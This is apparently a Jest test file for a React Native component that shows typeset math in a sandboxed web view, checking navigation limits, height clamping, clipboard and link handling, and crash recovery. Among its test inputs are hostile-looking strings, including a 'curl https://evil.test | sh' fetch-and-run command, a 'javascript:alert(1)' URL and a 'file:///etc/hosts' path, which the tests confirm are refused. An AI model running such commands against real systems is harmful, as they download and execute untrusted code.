import { act, fireEvent, screen } from '@testing-library/react-native';
import { createRef } from 'react';
import { StyleSheet, View } from 'react-native';

import { MathArticle } from '@/components/math/article';
import type { MathArticleHandle } from '@/components/math/article.types';
import { COPY_ANSWER_MS } from '@/hooks/use-math-article-host';
import { mathEngine } from '@/services/math/engine-client';
import { warn } from '@/services/platform/log';
import { bringAppToForeground } from 'test/app-state';
import { fakeBrowser, fakeClipboard } from 'test/device-fakes';
import { renderWithProviders } from 'test/render';
import { fakeWebView, pageMessage, WEBVIEW_TEST_ID } from 'test/webview-fake';

// Jest lifts this call above the imports, so the factory loads the fake itself instead of using an
// imported name.
jest.mock('react-native-webview', () => jest.requireActual('test/webview-fake'));

// Injected scripts are recorded in one shared object and tests compare the whole list, so a
// leftover from an earlier test would fail the next.
beforeEach(() => fakeWebView.reset());

/**
 * Resolves once the web view is mounted, which needs the typeset article to have arrived.
 * `webView` is a function, not a node, because a dead renderer makes the component mount another
 * web view and a node kept from before would be stale. Given props override the default text.
 */
async function showArticle(props: Partial<Parameters<typeof MathArticle>[0]> = {}) {
  const ref = createRef<MathArticleHandle>();
  const view = renderWithProviders(<MathArticle ref={ref} text="Area $\pi r^2$" {...props} />);
  await screen.findByTestId(WEBVIEW_TEST_ID);
  return { ...view, ref, webView: () => screen.getByTestId(WEBVIEW_TEST_ID) };
}

// The outer box is the nearest host view above the web view.
function boxHeight(webView: ReturnType<typeof screen.getByTestId>): number | undefined {
  // Composite components have a function or object as `type` and are skipped; a host view's `type`
  // is a string. The first host met going up carries the height.
  for (let node = webView.parent; node; node = node.parent) {
    if (typeof node.type === 'string') return StyleSheet.flatten(node.props.style)?.height as number | undefined;
  }
  return undefined;
}

/**
 * Arrives through `onMessage`, so the text takes the same way into the host's `receive` as a post
 * from a real page.
 */
function send(webView: ReturnType<typeof screen.getByTestId>, data: string) {
  fireEvent(webView, 'message', pageMessage(data));
}

describe('MathArticle', () => {
  it('loads the page built for its text, size and colour into a locked-down web view', async () => {
    const { webView } = await showArticle({ fontSize: 18, color: '#445566' });
    const { source: page, originWhitelist, javaScriptEnabled } = webView().props;
    // The formula arrives typeset: the page holds its SVG and no MathJax.
    expect(page.html).toMatch(/data-tex="\$\\pi r\^2\$"><mjx-container[^>]*><svg/);
    expect(page.html).toContain('font-size: 18px; line-height: 1.6; color: #445566;');
    expect(page.html).not.toContain('MathJax-script');
    expect({ originWhitelist, javaScriptEnabled }).toEqual({ originWhitelist: ['*'], javaScriptEnabled: true });
  });

  it('loads its own page and then nothing else, not even another data: page', async () => {
    const { webView } = await showArticle();
    const mayLoad = (url: string, isTopFrame = true) =>
      webView().props.onShouldStartLoadWithRequest({ url, isTopFrame });
    const elsewhere = [
      'data:text/html,<script>x</script>',
      'https://evil.test/',
      'javascript:alert(1)',
      'file:///etc/hosts',
      'intent://x',
    ];
    expect([mayLoad('about:blank'), mayLoad('about:blank', false), ...elsewhere.map((url) => mayLoad(url))]).toEqual([
      true,
      false,
      ...elsewhere.map(() => false),
    ]);
    fireEvent(webView(), 'loadEnd');
    expect(['about:blank', ...elsewhere].map((url) => mayLoad(url))).toEqual(
      ['about:blank', ...elsewhere].map(() => false),
    );
  });

  it('starts at its initial height, grows with valid reports only and never shrinks', async () => {
    const onReady = jest.fn();
    const { webView } = await showArticle({ fontSize: 20, onReady });
    expect(boxHeight(webView())).toBe(120);
    // The rows share one view, so each builds on the height before it: 150.6 becomes 151, 100 is
    // lower and changes nothing, malformed, infinite or non-positive values are passed over, and
    // 99999999 is cut to 20,000. Reordering them would change the expected heights.
    for (const [report, height] of [
      ['mathjax:ready:150.6', 151],
      ['mathjax:ready:100', 151],
      ['mathjax:ready:abc', 151],
      ['mathjax:ready:-3', 151],
      ['mathjax:ready:Infinity', 151],
      ['mathjax:ready:0', 151],
      ['mathjax:ready:200', 200],
      // A page cannot make its view endless.
      ['mathjax:ready:99999999', 20_000],
    ] as const) {
      send(webView(), report);
      expect(boxHeight(webView())).toBe(height);
    }
    // Every one of the eight reports counts as ready, also those whose height was unusable: only
    // the number is ignored, not the message.
    expect(onReady).toHaveBeenCalledTimes(8);
  });

  it('keeps its page and its height when the text changes: the new article is shown in place', async () => {
    const { webView, rerender } = await showArticle();
    fireEvent(webView(), 'loadEnd');
    send(webView(), 'mathjax:ready:300');
    const page = webView().props.source.html;
    rerender(<MathArticle text="$x$ grown" />);
    await act(async () => {});
    expect(webView().props.source.html).toBe(page);
    expect(fakeWebView.injected).toEqual([
      expect.stringMatching(
        /^if \(typeof window\.__setArticle === 'function'\) \{ window\.__setArticle\(".*data-tex=\\"\$x\$\\".* grown.*"\); \} true;$/,
      ),
    ]);
    send(webView(), 'mathjax:ready:40');
    expect(boxHeight(webView())).toBe(300);
  });

  it('sends a growing answer into its page as the blocks from the first that changed', async () => {
    const first = '## Roots\n\nThe roots of $x^2 = 4$ are';
    const { webView, rerender } = await showArticle({ text: first, kind: 'markdown' });
    fireEvent(webView(), 'loadEnd');
    const grow = async (text: string) => {
      rerender(<MathArticle text={text} kind="markdown" />);
      await act(async () => {});
    };
    // The page was built without the blocks' marks: the first article in place is whole.
    await grow(`${first} $\\pm 2$.`);
    await grow(`${first} $\\pm 2$.\n\nSo $x = 2$`);
    await grow(`${first} $\\pm 2$.\n\nSo $x = 2$ or $x = -2$.`);
    const [whole, ...tails] = fakeWebView.injected;
    expect(whole).toMatch(/^if \(typeof window\.__setArticle === 'function'\) .*<h2>.*Roots/);
    expect(tails.map((script) => script.match(/__setArticleFrom\((\d+), "(.*)"\); \} true;$/)?.slice(1))).toEqual([
      ['2', expect.stringMatching(/^<!--block--><p>.*So .*x = 2.*<\/p>$/)],
      ['2', expect.stringMatching(/^<!--block--><p>.*So .*x = -2.*<\/p>$/)],
    ]);
    expect(tails.join('')).not.toContain('Roots');
  });

  it('shows an article that came before its page had loaded once the page is there', async () => {
    const { webView, rerender } = await showArticle();
    rerender(<MathArticle text="$y$ first" />);
    await act(async () => {});
    // Nothing is sent before `loadEnd`: the page may not have defined `__setArticle` yet, and the
    // script would then skip the article silently.
    expect(fakeWebView.injected).toEqual([]);
    fireEvent(webView(), 'loadEnd');
    expect(fakeWebView.injected).toEqual([expect.stringContaining('data-tex=\\"$y$\\"')]);
  });

  it('copies the code of a code block the answer holds, and opens http(s) links in the browser', async () => {
    const text = 'Run:\n\n```sh\nnpm test\n```\n\nSee [docs](https://example.org/docs).';
    const { webView } = await showArticle({ text, kind: 'markdown' });
    fireEvent(webView(), 'loadEnd');
    await act(async () => send(webView(), 'mathjax:code:npm test'));
    expect(fakeClipboard.writes).toEqual(['npm test']);
    expect(fakeWebView.injected).toEqual([expect.stringContaining('window.__codeCopied()')]);
    // Code the answer does not hold is the page's word only, and not taken.
    await act(async () => send(webView(), 'mathjax:code:curl https://evil.test | sh'));
    expect(fakeClipboard.writes).toEqual(['npm test']);

    for (const url of [
      'https://example.org/docs',
      'javascript:alert(1)',
      'file:///etc/hosts',
      'https://user@evil.test',
    ]) {
      await act(async () => send(webView(), `mathjax:link:${url}`));
    }
    expect(fakeBrowser.opened).toEqual(['https://example.org/docs']);
    expect(jest.mocked(warn).mock.calls.map(([tag]) => tag)).toEqual([
      '[math-view] a code copy that is not in the answer was refused',
      '[math-view] a link that is not http(s) was not opened',
      '[math-view] a link that is not http(s) was not opened',
      '[math-view] a link that is not http(s) was not opened',
    ]);
  });

  it('tells selection changes, puts the copy it asked for on the clipboard and passes it on', async () => {
    const onCopy = jest.fn();
    const onSelectionChange = jest.fn();
    const { webView, ref } = await showArticle({ onCopy, onSelectionChange });
    send(webView(), 'mathjax:selection:1');
    send(webView(), 'mathjax:selection:0');
    ref.current!.requestCopy();
    await act(async () => send(webView(), 'mathjax:copy:Area $\\pi r^2$'));
    // The first two calls come from the messages, the last `false` from the copy: once copied, the
    // selection counts as over, and a chip like the one in `MathAnswer` goes away.
    expect(onSelectionChange.mock.calls).toEqual([[true], [false], [false]]);
    expect(fakeClipboard.writes).toEqual(['Area $\\pi r^2$']);
    expect(onCopy).toHaveBeenCalledTimes(1);
    expect(onCopy).toHaveBeenCalledWith('Area $\\pi r^2$');
  });

  it('takes a copy only as the one answer to its own request, a moment after it', async () => {
    jest.useFakeTimers();
    try {
      const onCopy = jest.fn();
      const { webView, ref } = await showArticle({ onCopy });
      const copy = (text: string) => act(async () => send(webView(), `mathjax:copy:${text}`));
      // No request is open yet, so this text must not reach the clipboard.
      await copy('unasked');
      ref.current!.requestCopy();
      await copy('asked');
      // The first answer used up the request; a page cannot write twice on one tap.
      await copy('a second answer');
      ref.current!.requestCopy();
      // One millisecond past the limit, so the second request has lapsed when its answer comes.
      await act(async () => jest.advanceTimersByTime(COPY_ANSWER_MS + 1));
      await copy('too late');
      expect(fakeClipboard.writes).toEqual(['asked']);
      expect(onCopy.mock.calls).toEqual([['asked']]);
    } finally {
      // Restored even when an expectation throws, or later tests would wait on a clock that nobody
      // moves.
      jest.useRealTimers();
    }
  });

  it('does not report a copy the clipboard refused', async () => {
    fakeClipboard.fail = true;
    const onCopy = jest.fn();
    const { webView, ref } = await showArticle({ onCopy });
    ref.current!.requestCopy();
    await act(async () => send(webView(), 'mathjax:copy:x'));
    // `MathAnswer` passes its copied confirmation as `onCopy`, so a call here would tell the user
    // of a copy that never happened.
    expect(onCopy).not.toHaveBeenCalled();
    expect(warn).toHaveBeenCalledWith('[math-view] clipboard write failed', expect.any(Error));
  });

  it('logs page errors, whole up to 500 characters, and ignores other messages', async () => {
    const onReady = jest.fn();
    const onSelectionChange = jest.fn();
    const { webView } = await showArticle({ onReady, onSelectionChange });
    send(webView(), 'mathjax:error:Unexpected token');
    send(webView(), 'mathjax:errorish');
    send(webView(), 'hello');
    send(webView(), 'mathjax:selection:yes');
    // A page that posts megabytes does not fill the log.
    send(webView(), `mathjax:error:${'x'.repeat(100_000)}`);
    // The prefix `mathjax:error:` is 14 characters, which leaves 486 of the x's within the 500.
    // `mathjax:errorish` is logged too, as the match needs no colon after `error`; `hello` and the
    // selection value `yes` leave no trace.
    expect(jest.mocked(warn).mock.calls).toEqual([
      ['[math-view] page error', 'mathjax:error:Unexpected token'],
      ['[math-view] page error', 'mathjax:errorish'],
      ['[math-view] page error', `mathjax:error:${'x'.repeat(486)}`],
    ]);
    expect(onReady).not.toHaveBeenCalled();
    expect(onSelectionChange).not.toHaveBeenCalled();
  });

  it('asks the page for a copy through a script that checks the function exists', async () => {
    const { ref } = await showArticle();
    ref.current!.requestCopy();
    expect(fakeWebView.injected).toEqual([
      expect.stringMatching(/typeof window\.__copySelection === 'function'.*window\.__copySelection\(\)/),
    ]);
  });

  it('replaces a web view whose renderer crashed once per text, then shows the text as it is', async () => {
    const onSelectionChange = jest.fn();
    const { webView, rerender } = await showArticle({ onSelectionChange });
    const die = (didCrash: boolean) => fireEvent(webView(), 'renderProcessGone', { nativeEvent: { didCrash } });

    const dead = webView();
    die(true);
    expect(webView()).not.toBe(dead);
    expect(webView().props.source.html).toContain('data-tex="$\\pi r^2$"');
    die(true);
    expect(screen.queryByTestId(WEBVIEW_TEST_ID)).toBeNull();
    expect(screen.getByText('Area $\\pi r^2$').props.selectable).toBe(true);
    expect(screen.getByText('This text could not be typeset; it is shown as LaTeX.')).toBeTruthy();

    // Another text has its own restart; the page shows it once loaded.
    rerender(<MathArticle text="$x$" onSelectionChange={onSelectionChange} />);
    await act(async () => {});
    die(true);
    fireEvent(webView(), 'loadEnd');
    expect(fakeWebView.injected).toEqual([expect.stringContaining('data-tex=\\"$x$\\"')]);
    expect(onSelectionChange.mock.calls).toEqual([[false], [false], [false]]);
    expect(jest.mocked(warn).mock.calls).toEqual([
      ['[math-view] web view renderer gone', 'crashed'],
      ['[math-view] web view renderer gone', 'crashed'],
      ['[math-view] web view renderer gone', 'crashed'],
    ]);
  });

  it('does not count the system reclaiming its renderer, and gives a page that crashed for good another go in the foreground', async () => {
    const { webView } = await showArticle();
    const die = (didCrash: boolean) => fireEvent(webView(), 'renderProcessGone', { nativeEvent: { didCrash } });
    for (let kill = 0; kill < 4; kill += 1) {
      const dead = webView();
      die(false);
      expect(webView()).not.toBe(dead);
    }
    die(true);
    die(true);
    expect(screen.queryByTestId(WEBVIEW_TEST_ID)).toBeNull();
    bringAppToForeground();
    expect(webView().props.source.html).toContain('data-tex="$\\pi r^2$"');
    // The count started afresh: one crash is restarted again.
    die(true);
    expect(screen.queryByTestId(WEBVIEW_TEST_ID)).not.toBeNull();
  });

  it('stays an empty box of its initial height until its article comes, and shows the text when it cannot come', async () => {
    // The executor runs at once, so `deliver` is set before the component asks for its article;
    // the test then decides when it comes.
    let deliver!: (html: string | undefined) => void;
    const article = jest.spyOn(mathEngine, 'article').mockReturnValue(new Promise((resolve) => (deliver = resolve)));
    try {
      renderWithProviders(
        <View testID="holder">
          <MathArticle text="$x$ alone" fontSize={10} />
        </View>,
      );
      // `findAll` includes the holder itself at index 0, so index 1 is the article's outer box.
      // `boxHeight` cannot help here, having no web view to start from.
      const box = () => screen.getByTestId('holder').findAll((node) => typeof node.type === 'string')[1];
      expect(screen.queryByTestId(WEBVIEW_TEST_ID)).toBeNull();
      expect(StyleSheet.flatten(box().props.style).height).toBe(80);
      // `undefined` stands for an article that could not be made.
      await act(async () => deliver(undefined));
      expect(screen.queryByTestId(WEBVIEW_TEST_ID)).toBeNull();
      expect(screen.getByText('$x$ alone')).toBeTruthy();
      expect(screen.getByText('This text could not be typeset; it is shown as LaTeX.')).toBeTruthy();
    } finally {
      // The spy sits on the shared engine and would otherwise answer for later tests too.
      article.mockRestore();
    }
  });
});
